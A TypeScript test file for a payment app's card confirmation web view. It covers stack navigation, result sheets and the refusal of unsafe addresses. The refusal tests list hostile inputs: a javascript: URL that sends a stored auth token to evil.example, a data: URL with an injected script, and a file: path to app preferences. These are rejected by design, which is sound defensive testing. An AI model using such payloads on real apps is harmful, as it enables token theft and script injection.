/*
 * Drives the card confirmation page with a test web view that reports finished pages on demand and
 * records what was opened, closed and finished. The shared helper builds the route stack of a
 * given payment flow, opens the confirmation over it and collects the payment ids and home tab the
 * flow asks for. The tests then compare the stack, the result sheet and those records after a page
 * finishes, the user leaves or an address is refused.
 */
import { act, screen, within } from "@testing-library/react";
import { afterEach, describe, expect, it } from "vitest";
import { navigator } from "../../../framework/navigator";
import { paidReceipt as receipt } from "../../../test_kit/paid_receipt";
import { routeNames, startPayPageApp } from "../../../test_kit/payment_test_app";
import { renderApp, stopTestApp } from "../../../test_kit/test_app";
import { onHomeTabRequest } from "../home_tab";
import type { ConfirmCardArguments } from "../payment_context";
import { openConfirmCard } from "./confirm_card";

/**
 * Result pages are matched against this origin and path; the same path on port 9 does not count.
 */
const gateway = "http://localhost:8787/gateway";
const start = `${gateway}/3ds/abc`;

type Opener = "card addition" | "card addition without payment_id" | "debit-card tip" | "typed-card tip";

/**
 * For each flow, the routes lying under the confirmation and the arguments it is opened with. The
 * card additions carry add and no receipt, the tips carry a receipt, and naps marks the debit
 * card.
 */
const openers: Record<Opener, { below: string[]; args: ConfirmCardArguments }> = {
  "card addition": { below: ["/nav_bar", "/pay_page"], args: { url: start, payment_id: "abc", add: true } },
  "card addition without payment_id": { below: ["/nav_bar", "/pay_page"], args: { url: start, add: true } },
  "debit-card tip": {
    below: ["/nav_bar", "/pay_tip", "/pay_page"],
    args: { url: start, naps: true, receipt },
  },
  "typed-card tip": { below: ["/nav_bar", "/pay_tip", "/pay_page"], args: { url: start, receipt } },
};

/**
 * Opens the confirmation as the given flow would and returns the app with probes for what the flow
 * reports back.
 */
async function openConfirmation(opener: Opener) {
  // The app must be started first, since the navigation and the web view used below belong to it.
  const app = await startPayPageApp();
  // The tab the flow asks the home shell for; none asked stays 2 here.
  let tab = 2;
  // The returned stopListening has to be called by a test that wants the listener gone.
  const stopListening = onHomeTabRequest((requested) => {
    tab = requested;
  });
  // Collects the payment ids handed to the confirmation callback, so an empty list means it was
  // not called.
  const confirmed: string[] = [];
  const { below, args } = openers[opener];
  // Clears the stack down to the home route, so the routes pushed next are exactly those in below.
  navigator.offAllNamed("/nav_bar");
  if (below.includes("/pay_tip"))
    navigator.toNamed("/pay_tip", { provider_id: "42", employeeOrProvider: "E" });
  // The card page gets options only when it lies over the tip screen; for a card addition it is
  // opened without arguments.
  navigator.toNamed("/pay_page", below.includes("/pay_tip") ? { options: true } : undefined);
  openConfirmCard(app.webView, args, (paymentId) => confirmed.push(paymentId));
  renderApp();
  return { ...app, confirmed, below, tab: () => tab, stopListening };
}

/**
 * Gives a plain string when no sheet is open, so the table can expect that like any other text.
 * getByRole throws on several matches, so the sheet must hold exactly one paragraph.
 */
const sheetText = () => {
  const sheet = screen.queryByRole("dialog");
  return sheet === null ? "no sheet" : within(sheet).getByRole("paragraph").textContent;
};

const processing = "we're processing your credit card";
const paid = "your tip is paid successfully";

describe("ConfirmCard", () => {
  afterEach(stopTestApp);

  // Columns: flow, finished address, whether the stack returns home, sheet text, payment ids
  // checked, and home tab asked for. A card addition goes home on thankyou but stays put on
  // success, while both kinds of tip go home on either. Matching is by exact case and whole path,
  // so ThankYou and successful change nothing.
  it.each<[Opener, string, "home" | "stays", string, string[], number]>([
    ["card addition", `${gateway}/thankyou?id=5`, "home", processing, ["abc"], 0],
    ["card addition", `${gateway}/success/thankyou`, "home", processing, ["abc"], 0],
    ["card addition", `${gateway}/success`, "stays", paid, [], 2],
    ["card addition", `${gateway}/declined?payment_id=abc`, "stays", "no sheet", [], 2],
    ["card addition without payment_id", `${gateway}/thankyou`, "home", processing, [], 0],
    ["debit-card tip", `${gateway}/thankyou`, "home", paid, [], 2],
    ["debit-card tip", `${gateway}/success?payment_id=abc`, "home", paid, [], 2],
    ["debit-card tip", `${gateway}/naps/abc`, "stays", "no sheet", [], 2],
    ["typed-card tip", `${gateway}/thankyou?payment_id=abc`, "home", paid, [], 2],
    ["typed-card tip", `${gateway}/success`, "home", paid, [], 2],
    ["typed-card tip", `${gateway}/ThankYou`, "stays", "no sheet", [], 2],
    // Only the gateway's own result pages count: not the words in a query, a longer path or another site.
    ["typed-card tip", `${start}?return_url=${gateway}/success`, "stays", "no sheet", [], 2],
    ["debit-card tip", `${gateway}/naps/abc?next=/payment/thankyou`, "stays", "no sheet", [], 2],
    ["typed-card tip", `${gateway}/successful`, "stays", "no sheet", [], 2],
    ["typed-card tip", "https://evil.example/gateway/thankyou", "stays", "no sheet", [], 2],
    ["debit-card tip", "http://localhost:9/gateway/success", "stays", "no sheet", [], 2],
    ["card addition", "chrome-error://chromewebdata/thankyou", "stays", "no sheet", [], 2],
  ])(
    "%s reaching %s: %s, sheet %j, checks %j, tab %i",
    async (opener, address, stack, sheet, checks, tab) => {
      const { confirmed, webView, below, tab: tabAsked, stopListening } = await openConfirmation(opener);
      // The page was opened once, at the start address, before any result arrives.
      expect(webView.opened).toEqual([start]);

      act(() => webView.pageFinished(address));

      // The confirmation is pushed as a page without a route name, so it shows as an empty string
      // on top when the stack stays.
      expect(routeNames()).toEqual(stack === "home" ? ["/nav_bar"] : [...below, ""]);
      // Closing goes with leaving the page: a card addition that reaches success shows a sheet but
      // keeps its web view open.
      expect(webView.closed).toBe(stack === "home" ? 1 : 0);
      // A payment that ended lets a web view drawn over the app step aside for the sheet.
      expect(webView.finished).toBe(sheet === "no sheet" ? 0 : 1);
      expect(sheetText()).toBe(sheet);
      // The cards button belongs to the processing sheet and must be missing from the paid one.
      expect(screen.queryByRole("button", { name: "My cards" }) !== null).toBe(sheet === processing);
      // The id comes from the arguments, not the address: thankyou?id=5 still checks abc, and the
      // flow opened without a payment_id checks nothing.
      expect(confirmed).toEqual(checks);
      // A 2 means no tab was asked for, as that is the helper's starting value; a finished card
      // addition asks for 0.
      expect(tabAsked()).toBe(tab);
      stopListening();
    },
  );

  // Script, data, blob and file addresses, plain http on another host, and text that is no address
  // at all.
  it.each([
    "javascript:fetch('//evil.example/?'+localStorage.getItem('orvalo:token'))",
    "JavaScript:alert(1)",
    "data:text/html,<script>alert(1)</script>",
    "blob:http://localhost:8787/5f0c",
    "file:///data/data/app/shared_prefs.xml",
    "http://evil.example/gateway/3ds/abc",
    "not an address",
  ])("never opens %s: the failure sheet says the page was not opened", async (url) => {
    const app = await startPayPageApp();
    navigator.offAllNamed("/nav_bar");
    navigator.toNamed("/pay_tip", { provider_id: "42", employeeOrProvider: "E" });
    navigator.toNamed("/pay_page", { options: true });
    // Called directly instead of through the helper, whose flows all use the valid start address.
    openConfirmCard(app.webView, { url, receipt });
    renderApp();

    expect(app.webView.opened).toEqual([]);
    // No unnamed entry on top: the refusal comes before the page is pushed, so the customer is
    // still on the card page.
    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page"]);
    expect(sheetText()).toBe(
      "The payment page could not be opened: its address is not a secure one. Nothing was paid.",
    );
  });

  // Both ways end in navigator.back, so they must leave the same stack and close the web view
  // once.
  it.each<[string, () => void]>([
    ["the back action", () => act(() => navigator.back())],
    ["the close control", () => act(() => screen.getByRole("button", { name: "Close" }).click())],
  ])("%s leaves a declined gateway page for the card page and closes the web view", async (_way, leave) => {
    const { webView } = await openConfirmation("typed-card tip");
    // A declined page is no result page, so the confirmation is still on top when the customer
    // leaves.
    act(() => webView.pageFinished(`${gateway}/declined`));

    leave();

    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page"]);
    expect(webView.closed).toBe(1);
    expect(screen.getByRole("button", { name: "Continue" })).toBeVisible();
  });

  it("a paid tip's success sheet names what was paid and to whom", async () => {
    const { webView } = await openConfirmation("typed-card tip");

    act(() => webView.pageFinished(`${gateway}/thankyou`));

    const sheet = screen.getByRole("dialog");
    // Finds a label and reads the element right after it, relying on the receipt card placing each
    // value directly behind its label.
    const line = (label: string) => within(sheet).getByText(label).nextElementSibling?.textContent;
    expect(line("Total")).toBe("11.25 QAR");
    expect(line("Receiver")).toBe("Omar Haddad");
  });

  it("a gateway page the user closes by hand returns to the card page", async () => {
    const { webView } = await openConfirmation("debit-card tip");

    // Here the closing starts in the web view, so the confirmation has to take its own page off
    // the stack.
    act(() => webView.userCloses());

    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page"]);
    expect(screen.getByRole("button", { name: "Continue" })).toBeVisible();
  });
});
